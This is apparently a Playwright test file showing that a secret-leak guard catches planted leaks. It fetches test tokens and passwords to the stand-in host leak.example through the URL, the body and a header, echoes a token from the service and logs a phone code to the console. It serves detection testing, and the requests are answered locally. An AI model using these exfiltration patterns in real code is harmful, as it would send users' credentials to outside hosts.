/*
 * Proves that the leak guard notices secrets by planting one per test in a place it watches. A
 * test obtains fresh secrets, leaks one from the page and ends without asserting the finding
 * itself: expectedLeak hands the pattern to the guard's fixture, which compares it with its
 * findings after the test body and throws if none matches.
 */
import type { APIRequestContext, Page } from '@playwright/test';

import { SERVICE_URL } from './addresses';
import { expect, phoneCode, registerApi, setFault, test } from './fixtures';

// The guard itself: each test leaks on purpose and tells the guard what it must find. None of
// the leaks reaches the service log, which the guard checks once more when the run ends.

type Secrets = { token: string; password: string; code: string };
type Leak = (page: Page, secrets: Secrets, request: APIRequestContext) => Promise<void>;

const OUTSIDE = 'https://leak.example/';

async function secretsFor(request: APIRequestContext): Promise<Secrets> {
  const account = await registerApi(request);
  // The last seven digits of the clock vary the number between runs: 1700000123456 gives
  // 375290123456.
  const phone = `37529${String(Date.now()).slice(-7)}`;
  const asked = await request.post(`${SERVICE_URL}/api/v1/auth/telegram/code`, { data: { phone } });
  expect(asked.ok()).toBe(true);
  return { token: account.token, password: account.password, code: await phoneCode(request, phone) };
}

async function send(page: Page, url: string, init: { method?: string; body?: string; headers?: Record<string, string> } = {}) {
  // The body is read to its end and discarded, so the answer is complete before the status comes
  // back.
  const status = await page.evaluate(([address, options]) => fetch(address, options).then(async (answer) => (await answer.text(), answer.status)), [url, init] as const);
  expect(status).toBe(200);
}

/**
 * The patterns match the guard's own wording, such as "token «abc…» in the address of GET …",
 * where the secret is masked after three characters.
 */
const cases: [string, RegExp, Leak][] = [
  ['a token in an address', /^token .* in the address of GET https:\/\/leak\.example\/\?t=/, (page, { token }) => send(page, `${OUTSIDE}?t=${token}`)],
  ['a token in a body', /^token .* in the body of POST https:\/\/leak\.example\//, (page, { token }) => send(page, OUTSIDE, { method: 'POST', body: token })],
  [
    'a password in a header',
    /^password .* in header x-note of GET https:\/\/leak\.example\//,
    (page, { password }) => send(page, OUTSIDE, { headers: { 'X-Note': password } }),
  ],
  [
    'a token in an answer of the service',
    /^token .* in the answer to GET \/api\/v1\/stats$/,
    async (page, { token }, request) => {
      // The answer echoes the token with status 200, which send insists on, and the fault is meant
      // for a single call.
      await setFault(request, { path: '/api/v1/stats', status: 200, body: { echo: token }, times: 1 });
      // From the service's own origin: an HTTPS page may not call it.
      await page.goto(`${SERVICE_URL}/api/v1/config`);
      await send(page, `${SERVICE_URL}/api/v1/stats`);
    },
  ],
  [
    'a code in the console',
    /^code .* in console: Ваш код: \d{6}$/,
    (page, { code }) => page.evaluate((text) => console.log(text), `Ваш код: ${code}`),
  ],
];

for (const [name, found, leak] of cases) {
  test.describe(() => {
    // Options are fixed before a test starts, so each case needs its own describe block to carry
    // its own pattern.
    test.use({ expectedLeak: found });

    test(`the guard finds ${name}`, async ({ page, context, request }) => {
      // Answering here keeps the planted secrets off the network. It must precede the goto, which
      // opens a page on the same origin, so the later fetches there need no cross-origin
      // permission, even with an extra header.
      await context.route(`${OUTSIDE}**`, (route) => route.fulfill({ status: 200, body: 'ok' }));
      await page.goto(`${OUTSIDE}start`);
      await leak(page, await secretsFor(request), request);
    });
  });
}
